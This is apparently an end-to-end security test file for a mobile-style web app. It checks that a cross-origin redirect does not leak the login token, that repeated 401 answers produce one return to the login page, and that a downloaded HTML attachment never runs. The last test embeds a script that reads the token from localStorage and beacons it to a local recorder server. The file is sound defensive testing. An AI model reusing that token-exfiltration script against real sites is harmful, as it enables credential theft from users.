import { createServer } from 'node:http'
import type { AddressInfo } from 'node:net'
import type { Page } from 'playwright-core'
import { afterEach, describe, expect, it } from 'vitest'
import { openApp, onTop, png, topPage, type Journey } from './helpers'

let j: Journey
afterEach(() => j?.close())

describe('hostile answers and content', () => {
  it('a service answer that redirects elsewhere is a lost call: the token never leaves', async () => {
    // Served from a host without the stand-in's policy, nothing but the client itself stands guard.
    j = await openApp({ bypassCSP: true })
    await j.signIn('parent')
    const { page } = j
    const token = String(await j.stored('token'))
    expect(token).toMatch(/^[0-9a-f]{64}$/)
    // Another origin on this machine, answering everything with open CORS, records what reaches it.
    const reached: { method: string; token: string | undefined }[] = []
    const recorder = createServer((req, res) => {
      const t = req.headers.token
      reached.push({ method: req.method ?? '', token: typeof t === 'string' ? t : undefined })
      res.writeHead(200, {
        'access-control-allow-origin': j.url,
        'access-control-allow-headers': 'content-type, token, userauth',
        'access-control-allow-methods': 'POST',
        'content-type': 'application/json',
      })
      res.end('{"code":1,"data":{},"msg":"ok"}')
    })
    await new Promise<void>((resolve) => recorder.listen(0, '127.0.0.1', resolve))
    const elsewhere = `http://127.0.0.1:${(recorder.address() as AddressInfo).port}`
    expect(
      await j.dev('/__dev/scenario', {
        path: '/api/user/userInfo',
        kind: 'redirect',
        to: `${elsewhere}/collect`,
      }),
    ).toMatchObject({ code: 1 })
    // The call ends one way or the other: it fails where it meets the redirect, or it reaches
    // the recorder if followed.
    const ended = Promise.race([
      page.waitForEvent('requestfailed', (r) => r.url().endsWith('/api/user/userInfo')),
      new Promise((reach) => recorder.once('request', reach)),
    ])
    await page.locator('[data-page]:visible [role="tab"]', { hasText: '我的' }).click()
    await onTop(page, 'pages/Mine/mine/mine')
    await ended
    await j.atRest()
    recorder.close()
    expect(reached).toEqual([])
    // Nothing was taken for an expired login: the user stays signed in on the hub.
    expect(await j.stored('token')).toBe(token)
    expect(await topPage(page)).toBe('pages/Mine/mine/mine')
  })

  it('a gateway that refuses every call for a stale token: one relaunch, then the login page is usable', async () => {
    j = await openApp()
    await j.signIn('parent')
    const { page } = j
    let refused = 0
    await page.route(`${j.url}/api/**`, async (route) => {
      refused++
      await route.fulfill({
        status: 200,
        contentType: 'application/json',
        body: '{"code":401,"data":null,"msg":"请先登录"}',
      })
    })
    await page.locator('[data-page]:visible [role="tab"]', { hasText: '我的' }).click()
    await onTop(page, 'pages/Login/login/login')
    await j.toast('登录状态失效')
    await j.atRest()
    // The hub's call and the login page's own few calls, not hundreds.
    expect(refused).toBeLessThan(8)
    // Said once.
    expect((await j.toastsShown()).filter((t) => t === '登录状态失效')).toEqual(['登录状态失效'])
    const mobile = page.locator('[data-page="pages/Login/login/login"]').getByPlaceholder('手机号')
    await mobile.fill('13800000001')
    expect(await mobile.inputValue()).toBe('13800000001')
    expect(await topPage(page)).toBe('pages/Login/login/login')
  })

  it('a material attachment that is an HTML page never runs: nothing is read and nothing leaves', async () => {
    j = await openApp()
    const { page } = j
    // Served from a host that adds no policy of its own: only the page's own policy guards it.
    await page.route(`${j.url}/**`, async (route) => {
      if (route.request().resourceType() !== 'document') return route.fallback()
      const response = await route.fetch()
      const headers = { ...response.headers() }
      delete headers['content-security-policy']
      await route.fulfill({ response, headers })
    })
    await j.signIn('parent')
    expect(
      await page.evaluate(
        () =>
          document
            .querySelector('meta[http-equiv="Content-Security-Policy"]')
            ?.getAttribute('content') ?? '',
      ),
    ).toContain("script-src 'self'")

    const reached: string[] = []
    const recorder = createServer((req, res) => {
      reached.push(req.url ?? '')
      res.writeHead(200, { 'access-control-allow-origin': '*' })
      res.end()
    })
    await new Promise<void>((resolve) => recorder.listen(0, '127.0.0.1', resolve))
    const elsewhere = `http://127.0.0.1:${(recorder.address() as AddressInfo).port}`
    const hostile = `${j.url}/uploads/hostile/notes.html`
    // The attachment as the service hands it out; later a picture under the same name.
    let served: 'html' | 'png' = 'html'
    await page.route(hostile, (route) =>
      route.fulfill(
        served === 'png'
          ? { status: 200, contentType: 'image/png', body: png() }
          : {
              status: 200,
              contentType: 'text/html; charset=utf-8',
              body: `<!doctype html><title>notes</title><script>
          localStorage.setItem('pwned', '1')
          const t = encodeURIComponent(localStorage.getItem('token') || '')
          fetch('${elsewhere}/fetch?t=' + t).catch(() => {})
          new Image().src = '${elsewhere}/img?t=' + t
        </script>`,
            },
      ),
    )
    await page.route(`${j.url}/api/shares/getInfo`, async (route) => {
      const response = await route.fetch()
      const answer = await response.json()
      answer.data.file_format = hostile
      await route.fulfill({ response, json: answer })
    })

    await page.locator('[data-page]:visible [role="tab"]', { hasText: '题库' }).click()
    await onTop(page, 'pages/Share/share/share')
    const first = (
      await j.dev('/api/shares/getList', { page: 1, is_new: 0, class_grade_id: '', class_id: '' })
    ).data.data[0] as { title: string }
    await page.locator('[data-page]:visible').getByText(first.title, { exact: true }).click()
    await onTop(page, 'pages/Share/teacherInfo/teacherInfo')
    // The app opens a saved document 3000 ms after saving it: the page clock is moved on instead.
    await page.clock.install()
    const download = page.locator('[data-page]:visible').getByRole('button', { name: '下载' })
    const save = async () => {
      const saved = page.waitForEvent('download')
      await download.click()
      // Saved as a file, as a download is.
      expect((await saved).suggestedFilename()).toBe('notes.html')
      await j.toast('文件已保存：下载/notes.html')
      await page.clock.runFor(3000)
    }
    const opened: Page[] = []
    page.context().on('page', (p) => opened.push(p))
    await save()
    // A picture saved next is opened: once its viewer is there, the page's turn has long passed.
    served = 'png'
    const viewer = page.context().waitForEvent('page')
    await save()
    const shown = await viewer
    await shown.waitForLoadState()
    expect(await shown.evaluate(() => document.contentType)).toBe('image/png')
    expect(opened.map((p) => p.url())).toEqual([shown.url()])
    recorder.close()
    expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull()
    expect(reached).toEqual([])
  })
})
